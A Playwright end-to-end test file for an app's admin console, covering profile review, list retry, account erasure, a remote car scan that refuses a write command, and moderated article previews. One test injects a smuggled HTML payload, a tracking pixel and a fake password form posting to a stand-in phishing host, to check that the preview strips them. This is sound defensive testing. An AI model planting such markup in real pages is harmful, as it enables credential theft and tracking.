// The admin console in Chromium, signed in as the local server's development
// administrator: profile review, a failing list with its own retry, the
// erasure of a due deletion request, a remote scan of a member's car, and the
// review of a pending article whose preview must show no remote image or form.

import { beforeAll, describe, expect, it } from 'vitest';
import type { Page, WebSocket as PageSocket } from 'playwright-core';
import { call } from '../dev/server/testClient';
import { CONTENT_POLICY } from '../src/trips/shared/communityTables';
import { browser, server, useBrowserHarness } from './harness';
import { consentedAdministrator, consentedMember, signInBeforeLoad } from './members';
import { connectFromCockpit, installVirtualCar, newAppContext } from './virtualCarPage';

let admin: { token: string; user: unknown };

useBrowserHarness();

beforeAll(async () => {
  admin = await consentedAdministrator(server);
});

/** The page scrolls sideways when something is wider than the phone. */
async function fitsThePhone(page: Page, what: string): Promise<void> {
  const width = await page.evaluate(() => document.documentElement.scrollWidth);
  expect([what, width]).toEqual([what, 390]);
}

async function openConsole(page: Page): Promise<void> {
  await signInBeforeLoad(page, admin);
  await page.goto(server.url);
  await page.getByRole('tab', { name: 'Admin' }).click();
  await page.getByRole('heading', { name: 'Admin' }).waitFor();
}

describe('the admin console', () => {
  it('holds a profile, retries only the failed list, and erases a due request behind the exact username', async () => {
    // An approved profile of the administrator's own, and a member whose deletion is due.
    const added = await call(server, 'POST', '/api/profiles', {
      token: admin.token,
      body: { make: 'Acme', model: 'Volt One', header: '7E4', rx_filter: '7EC', chemistry: 'LFP' },
    });
    const leaving = await consentedMember(server);
    await call(server, 'POST', '/api/me/deletion', { token: leaving.token, body: { confirm: 'DELETE', reason: 'moving abroad' } });
    server.db.prepare("UPDATE deletion_requests SET erase_after = '2000-01-01T00:00:00.000Z' WHERE username = ?").run(leaving.user.username);

    const context = await newAppContext(browser);
    const page = await context.newPage();
    page.setViewportSize({ width: 390, height: 844 });
    const adminCalls: string[] = [];
    let tracesFail = true;
    await page.route('**/api/admin/**', async (route) => {
      const path = new URL(route.request().url()).pathname;
      adminCalls.push(path);
      if (path === '/api/admin/ecu-traces' && tracesFail) {
        await route.fulfill({ status: 500, contentType: 'application/json', body: JSON.stringify({ detail: 'The traces store is down.' }) });
        return;
      }
      await route.continue();
    });
    await openConsole(page);

    const header = page.locator('.admin-subtitle');
    await expect.poll(() => header.textContent()).toBe('Nothing awaiting review');
    const card = page.locator(`[data-profile="${added.body.profile_id}"]`);
    await card.getByRole('button', { name: 'Hold' }).click();
    await expect.poll(() => card.locator('.admin-pill').getAttribute('data-tone')).toBe('amber');
    expect(await card.locator('.admin-pill').textContent()).toBe('pending');
    await expect.poll(() => header.textContent()).toBe('1 profile awaiting review');
    await fitsThePhone(page, 'Catalog');

    // The traces failed; the other lists did not.
    await page.getByRole('button', { name: /^Users/ }).click();
    await page.locator(`[data-user="${leaving.user.username}"]`).waitFor();
    expect(await page.getByRole('button', { name: 'Retry' }).count()).toBe(0);
    await fitsThePhone(page, 'Users');
    await page.getByRole('button', { name: /^Traces/ }).click();
    await page.getByText('The traces store is down.').waitFor();
    tracesFail = false;
    const before = adminCalls.length;
    await page.getByRole('button', { name: 'Retry' }).click();
    await page.getByText('No traces uploaded.').waitFor();
    expect(adminCalls.slice(before)).toEqual(['/api/admin/ecu-traces']);

    await page.getByRole('button', { name: 'Deletions' }).click();
    const request = page.locator(`[data-request="${leaving.user.username}"]`);
    await request.getByText('Grace period over — awaiting your approval').waitFor();
    await request.getByRole('button', { name: 'Review and approve erasure' }).click();
    const typed = request.getByLabel('Type the username to approve');
    const erase = request.getByRole('button', { name: 'Erase permanently' });
    await typed.fill(leaving.user.username.toUpperCase());
    expect(await erase.isDisabled()).toBe(true);
    await typed.fill(`  ${leaving.user.username} `);
    expect(await erase.isDisabled()).toBe(false);
    await fitsThePhone(page, 'Deletions');
    await erase.click();
    await page
      .getByText(`${leaving.user.username}: erased — 0 scans deleted, 0 messages kept as "A former member".`, { exact: true })
      .waitFor();
    await request.getByText(/^Erased /).waitFor();
    expect((await call(server, 'GET', '/api/auth/me', { token: leaving.token })).status).toBe(401);

    await page.getByRole('button', { name: 'Usage' }).click();
    await page.getByText('Opens per day (IST)').waitFor();
    await fitsThePhone(page, 'Usage');
    await page.getByRole('button', { name: /^Guests/ }).click();
    await page.getByText('No guest scans recorded.').waitFor();
    await fitsThePhone(page, 'Guests');
    await context.close();
  });

  it("reads a member's car remotely, refuses a write, and lets the car go on Close", async () => {
    const member = await consentedMember(server);
    const adminContext = await newAppContext(browser);
    const desk = await adminContext.newPage();
    desk.setViewportSize({ width: 390, height: 844 });
    const sent: string[] = [];
    // Every socket either page opens, with the first frame it sent: the token goes in that frame, never in the address.
    const opened: Array<{ url: string; first: string | null }> = [];
    const watch = (socket: PageSocket) => {
      const entry = { url: socket.url(), first: null as string | null };
      opened.push(entry);
      socket.on('framesent', (frame) => {
        entry.first ??= String(frame.payload);
      });
    };
    desk.on('websocket', watch);
    desk.on('websocket', (socket) => socket.on('framesent', (frame) => sent.push(String(frame.payload))));
    await openConsole(desk);
    await desk.getByRole('button', { name: /^Users/ }).click();
    await desk.locator(`[data-user="${member.user.username}"]`).getByRole('button', { name: 'Remote' }).click();
    const dialog = desk.getByRole('dialog', { name: 'Remote scan' });
    await dialog.getByRole('button', { name: 'Open session' }).click();
    await dialog.getByRole('button', { name: 'End session' }).waitFor();

    // The member's app finds the session when it starts, and its adapter is the virtual car.
    const memberContext = await newAppContext(browser);
    const phone = await memberContext.newPage();
    phone.on('websocket', watch);
    await installVirtualCar(phone);
    await signInBeforeLoad(phone, member);
    await phone.goto(server.url);
    await connectFromCockpit(phone);
    await phone.getByText('Support is reading your adapter').waitFor({ timeout: 15_000 });
    await expect.poll(() => phone.evaluate(() => (window as unknown as Record<string, unknown>).__QUON_REMOTE_HOLD__)).toBe(true);

    // The console starts on a read of the state of charge; the battery controller sits behind 785.
    const command = dialog.getByLabel('Command');
    for (const text of ['ATSH785', 'ATCRA78D', '1003', '22 34 02']) {
      await command.fill(text);
      await command.press('Enter');
    }
    await dialog.locator('.remote-entry', { hasText: '> 223402' }).getByText(/62 ?34 ?02/).waitFor({ timeout: 20_000 });
    await dialog.getByText('device attached', { exact: false }).waitFor();

    const commandsBefore = sent.filter((frame) => frame.includes('"command"')).length;
    await command.fill('2E340201');
    await command.press('Enter');
    await dialog.getByText('refused: not-a-read').waitFor();
    expect(sent.filter((frame) => frame.includes('"command"')).length).toBe(commandsBefore);
    expect(sent.some((frame) => frame.includes('2E34'))).toBe(false);
    await fitsThePhone(desk, 'Remote scan');
    const remoteSockets = opened.filter((socket) => socket.url.includes('/ws/remote-scan'));
    expect(remoteSockets.map((socket) => new URL(socket.url).search).sort()).toEqual(['?role=device', `?role=operator&user_id=${member.user.id}`]);
    for (const socket of remoteSockets) expect(JSON.parse(socket.first ?? '{}')).toMatchObject({ type: 'auth', token: expect.any(String) });
    expect(opened.filter((socket) => socket.url.includes('token='))).toEqual([]);

    await dialog.getByRole('button', { name: 'Close' }).click();
    await dialog.waitFor({ state: 'detached' });
    await expect.poll(() => phone.evaluate(() => (window as unknown as Record<string, unknown>).__QUON_REMOTE_HOLD__), { timeout: 5_000 }).toBe(false);
    expect((await call(server, 'GET', '/api/remote-scan/status', { token: member.token })).body.active).toBe(false);
    await Promise.all([adminContext.close(), memberContext.close()]);
  }, 90_000);
});

// What a body could hold if anything upstream let it through: the console must not trust the server's cleaning alone.
const TRACKER = 'http://tracker.invalid/pixel.gif';
const SMUGGLED = `<img src="${TRACKER}" alt="pixel"><form action="http://phish.invalid/"><input name="password" type="password"><button>Sign in again</button></form>`;

describe('community moderation in the admin console', () => {
  it('previews a pending article without its remote image or form, ignores a cancelled approval, and approves it into the public list', async () => {
    const author = await consentedMember(server);
    const created = await call(server, 'POST', '/api/articles', {
      token: author.token,
      body: {
        title: `Balancing at the top of charge ${Date.now()}`, summary: 'What a slow AC charge showed.', body_md: `Kept text of the article.\n\n![pixel](${TRACKER})`,
        visibility: 'public', category: 'general', model_profile_id: null, cover_asset_id: null, trips: {}, policy_version: CONTENT_POLICY.version,
      },
    });
    expect(created.body.review_state).toBe('pending');
    const { id, slug } = created.body as { id: number; slug: string };

    const context = await newAppContext(browser);
    const page = await context.newPage();
    await page.setViewportSize({ width: 390, height: 844 });
    const outside: string[] = [];
    page.on('request', (request) => {
      if (/\.invalid\//.test(request.url())) outside.push(request.url());
    });
    const approvals: string[] = [];
    await page.route(`**/api/admin/articles/${id}/approve`, async (route) => {
      approvals.push(route.request().postData() ?? '');
      await route.continue();
    });
    await page.route(`**/api/articles/${slug}`, async (route) => {
      const reply = await route.fetch();
      const article = await reply.json();
      await route.fulfill({ response: reply, json: { ...article, body_html: `${article.body_html}${SMUGGLED}` } });
    });

    await signInBeforeLoad(page, admin);
    await page.goto(server.url);
    await page.getByRole('tab', { name: 'Admin' }).click();
    await page.getByRole('button', { name: /^Community/ }).click();
    const row = page.locator(`[data-pending="${slug}"]`);
    await row.getByRole('button', { name: 'Preview' }).click();
    await row.getByText('Kept text of the article.').waitFor();
    expect(await row.getByText('What a slow AC charge showed.').count()).toBe(1);
    expect(await row.locator('.article-body img, .article-body form, .article-body input, .article-body button').count()).toBe(0);
    expect(outside).toEqual([]);
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBe(390);

    // Cancelling the note is a change of mind: nothing is sent.
    page.once('dialog', (dialog) => void dialog.dismiss());
    await row.getByRole('button', { name: 'Approve' }).click();
    await page.waitForTimeout(300);
    expect(approvals).toEqual([]);
    expect((await call(server, 'GET', `/api/articles/${slug}`)).status).toBe(404);

    page.once('dialog', (dialog) => void dialog.accept(''));
    await row.getByRole('button', { name: 'Approve' }).click();
    await row.waitFor({ state: 'detached' });
    expect(approvals.map((body) => JSON.parse(body))).toEqual([{ note: null }]);
    const listed = await call(server, 'GET', '/api/articles?scope=public');
    expect(listed.body.items.map((a: { id: number }) => a.id)).toContain(id);
    expect((await call(server, 'GET', `/api/articles/${slug}`)).body).toMatchObject({ review_state: 'approved', visibility: 'public' });
    await context.close();
  });
});
